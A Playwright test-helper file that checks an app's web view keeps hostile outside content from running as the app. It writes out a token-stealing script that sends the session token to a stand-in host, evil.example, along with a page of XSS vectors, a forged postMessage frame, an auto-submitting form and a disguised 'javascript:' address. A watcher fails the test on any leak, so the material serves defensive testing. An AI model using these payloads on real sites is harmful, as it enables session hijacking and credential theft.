// Outside text for the browser tests that check it never runs as the app: a hostile document
// and a "javascript:" address that try to take the session token, and the watch that fails a
// test on the first sign of it.
import assert from 'node:assert/strict';
import type { Page, Request } from 'playwright-core';
import { tap, typeInto } from './brandhubSession';
import { settled, STORED_TOKEN_KEY } from './harness';
import { deliverAtLaunch } from './launchNotification';
import { TIMEOUT, visible } from './vehicleSession';

/** Another host: whatever reaches it was sent by outside text. */
export const EVIL = 'http://evil.example';
export const HOSTILE_KEY = 'vusk.hostile';
export const OWN_SCRIPT_RAN = 'Sayfanın kendi betiği çalıştı';

/** Reads the session token from wherever it can, writes into the storage and sends the token away. */
export const steal = (vector: string) =>
  `var s=null;try{s=localStorage;localStorage.setItem('${HOSTILE_KEY}.${vector}','1');}catch(e){}` +
  `try{s=top.localStorage;top.localStorage.setItem('${HOSTILE_KEY}.top.${vector}','1');}catch(e){}` +
  `try{document.cookie='${HOSTILE_KEY}=${vector}';}catch(e){}` +
  `try{var t=s&&s.getItem('${STORED_TOKEN_KEY}');if(t){new Image().src='${EVIL}/steal?v=${vector}&t='+encodeURIComponent(t);}}catch(e){}`;

/** Every way a document runs script, a form posting elsewhere, and a harmless script of the page's own. */
export const HOSTILE_HTML =
  '<!DOCTYPE html><html lang="tr"><head><meta charset="utf-8"><title>Ödeme</title></head><body>' +
  '<h2>Zararlı sayfa</h2><p id="own">Betik bekleniyor</p>' +
  `<script>document.getElementById('own').textContent='${OWN_SCRIPT_RAN}';</script>` +
  `<script>${steal('script')}</script>` +
  `<img alt="" src="data:image/png;base64,AAAA" onerror="${steal('onerror')}">` +
  `<svg onload="${steal('svg')}"></svg>` +
  `<iframe title="a" src="javascript:${steal('javascript-frame')}"></iframe>` +
  `<iframe title="b" srcdoc="<script>${steal('srcdoc-frame')}</script>"></iframe>` +
  // a frame inside the page poses as the page: the app takes messages from the page's own frame only
  `<iframe title="c" srcdoc="<script>top.postMessage({vusk:'navigate',url:'${EVIL}/forged'},'*');</script>"></iframe>` +
  `<form id="hf" action="${EVIL}/form" method="post"><input name="t" value="x"></form>` +
  `<script>try{document.getElementById('hf').submit();}catch(e){}</script>` +
  '</body></html>';

/** A "javascript:" address with a leading blank and mixed case, as a server may send it. */
export const SCRIPT_ADDRESS = ` JavaScript:${steal('address')}`;

/** The lines the address rule leaves. */
export const REFUSED = /address not opened: scheme "javascript"/;

/** What the browser's own log says when a sandboxed frame's form or script is held back. */
export const SANDBOX_NOTES = [/Blocked form submission/, /Blocked script execution/, /sandboxed/, /SecurityError|Failed to read the 'localStorage'/];

/** The read marks of made-up notifications find no message. */
export const UNKNOWN_MESSAGE = /the server responded with a status of 404/;

/** Replaces parts of a JSON reply of the sandbox before the app reads it. */
export async function rewrite(page: Page, pattern: string | RegExp, change: (json: any) => void): Promise<void> {
  await page.route(pattern, async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    change(json);
    await route.fulfill({ response, json });
  });
}

export interface LeakWatch {
  /** Waits for `step`, failing at once with the first leak seen meanwhile. */
  guard<T>(step: Promise<T>): Promise<T>;
  /** Fails on any leak so far, a key the page wrote into the app's storage or cookies, or a changed token. */
  verify(): Promise<void>;
}

/** Watches for requests that reach another host or carry the session token. */
export async function watchLeaks(page: Page, token: string | null): Promise<LeakWatch> {
  const context = page.context();
  const leaks: string[] = [];
  let leaked: (e: Error) => void = () => {};
  const firstLeak = new Promise<never>((_, reject) => (leaked = reject));
  firstLeak.catch(() => undefined);
  const note = (leak: string) => {
    leaks.push(leak);
    leaked(new Error(`outside text ran as the app: ${leak}`));
  };
  await context.route(`${EVIL}/**`, (route) => {
    note(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ status: 204, body: '' });
  });
  const carriesToken = (r: Request) => !!token && (r.url().includes(token) || (r.postData() ?? '').includes(token));
  context.on('request', (r) => {
    if (carriesToken(r)) note(`token in ${r.url()}`);
  });
  const guard = <T>(step: Promise<T>) => Promise.race([firstLeak, step]);
  const verify = async () => {
    assert.deepEqual(leaks, [], 'nothing reached another host or carried the token');
    const stored = await page.evaluate((prefix) => Object.keys(localStorage).filter((k) => k.startsWith(prefix)), HOSTILE_KEY);
    assert.deepEqual(stored, [], 'no key written into the app storage');
    if (token) assert.equal(await page.evaluate((k) => localStorage.getItem(k), STORED_TOKEN_KEY), token, 'the session token is untouched');
    const cookies = await context.cookies();
    assert.deepEqual(cookies.filter((c) => c.name.startsWith(HOSTILE_KEY)), []);
  };
  return { guard, verify };
}

/** The web view's document, once it shows the hostile page, and whether the page's own script ran. */
export async function shown(page: Page, webView: string, scripts: boolean): Promise<void> {
  const frame = page.frameLocator(`iframe[title="${webView}"]`);
  await frame.getByRole('heading', { name: 'Zararlı sayfa' }).waitFor({ timeout: TIMEOUT });
  await frame.getByText(scripts ? OWN_SCRIPT_RAN : 'Betik bekleniyor').waitFor({ timeout: TIMEOUT });
}

/** The address bar names the page alone. */
export function addressNames(page: Page, screen: string): void {
  const url = new URL(page.url());
  assert.equal(`${url.pathname}${url.search}`, `/${screen}`, `the address of ${screen}`);
}

export const storedToken = (page: Page) => page.evaluate((k) => localStorage.getItem(k), STORED_TOKEN_KEY);

export const back = async (page: Page, testId: string) => {
  await page.goBack();
  await visible(page, testId);
  await settled(page);
};

/** Hands the page a tapped push that starts the app, once. */
export const launchWith = (page: Page, notification: Record<string, unknown>) =>
  deliverAtLaunch(page, { notification: { title: 'Duyuru', body: 'Duyuru' }, data: { notification: JSON.stringify(notification) } });


/** From the credit menu: the seeded credit look-up signed in and its first credit's detail open. */
export async function openCreditDetailFromMenu(page: Page): Promise<void> {
  await tap(page, 'credit-menu-view-my-credit');
  await visible(page, 'credit-login-screen');
  await settled(page);
  await typeInto(page, 'credit-login-number', '3008812001');
  await typeInto(page, 'credit-login-identity', '10000000146');
  await page.getByTestId('credit-login-kvkk').click();
  await tap(page, 'credit-login-button');
  await tap(page, 'credit-list-row-0');
  await visible(page, 'credit-detail-screen');
}

/** Waits until the box (of an element inside a frame, in the page's coordinates) lies within the phone's screen. */
export async function inView(page: Page, box: () => Promise<{ y: number; height: number } | null>): Promise<void> {
  const deadline = Date.now() + TIMEOUT;
  for (;;) {
    const b = await box();
    const height = page.viewportSize()?.height ?? 0;
    if (b && b.y >= 0 && b.y + b.height <= height) return;
    if (Date.now() > deadline) throw new Error(`not scrolled into view: ${JSON.stringify(b)}`);
    await settled(page);
  }
}
